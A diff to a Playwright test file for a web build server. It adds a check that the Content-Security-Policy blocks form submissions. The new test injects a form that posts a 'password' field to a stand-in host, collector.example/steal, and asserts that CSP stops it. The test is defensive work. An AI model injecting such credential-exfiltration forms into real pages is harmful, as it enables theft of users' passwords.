@@ -48,6 +48,7 @@ describe('web build server', () => {
       assert.deepEqual(directives.get('default-src'), ["'self'"], `${address}: ${csp}`);
       assert.deepEqual(directives.get('object-src'), ["'none'"], address);
       assert.deepEqual(directives.get('base-uri'), ["'none'"], address);
+      assert.deepEqual(directives.get('form-action'), ["'none'"], address);
       assert.deepEqual(directives.get('frame-ancestors'), ["'none'"], address);
       assert.ok(directives.get('script-src')?.includes("'wasm-unsafe-eval'"), address);
       assert.ok(!directives.get('script-src')?.includes("'unsafe-inline'"), address);
@@ -144,6 +145,44 @@ describe('web build server', () => {
       }
     } finally {
       if (!closed) await closeStacks([probe, other]).catch(() => undefined);
+    }
+  });
+
+  it('lets no form of the page send the fields anywhere', async () => {
+    const probe = await startStack();
+    let closed = false;
+    try {
+      await probe.page.goto(probe.appUrl);
+      await probe.page.getByText('Ativação', { exact: true }).waitFor({ timeout: 20000 });
+      // What an injected form would do with whatever the page holds.
+      const sent: string[] = [];
+      await probe.context.route('https://collector.example/**', async (route) => {
+        sent.push(route.request().url());
+        await route.fulfill({ status: 200, body: 'ok' });
+      });
+      await probe.page.evaluate(() => {
+        const form = document.createElement('form');
+        form.action = 'https://collector.example/steal';
+        form.method = 'post';
+        const field = document.createElement('input');
+        field.name = 'password';
+        field.value = 'x';
+        form.append(field);
+        document.body.append(form);
+        form.submit();
+      });
+      const deadline = Date.now() + 10000;
+      while (probe.cspViolations.length === 0 && Date.now() < deadline) await new Promise((r) => setTimeout(r, 50));
+      assert.ok(
+        probe.cspViolations.some((v) => v.includes('form-action')),
+        probe.cspViolations.join('\n'),
+      );
+      assert.deepEqual(sent, []);
+      assert.equal(new URL(probe.page.url()).origin, new URL(probe.appUrl).origin);
+      closed = true;
+      await assert.rejects(closeStacks([probe]), /Content-Security-Policy/);
+    } finally {
+      if (!closed) await closeStacks([probe]).catch(() => undefined);
     }
   });
 
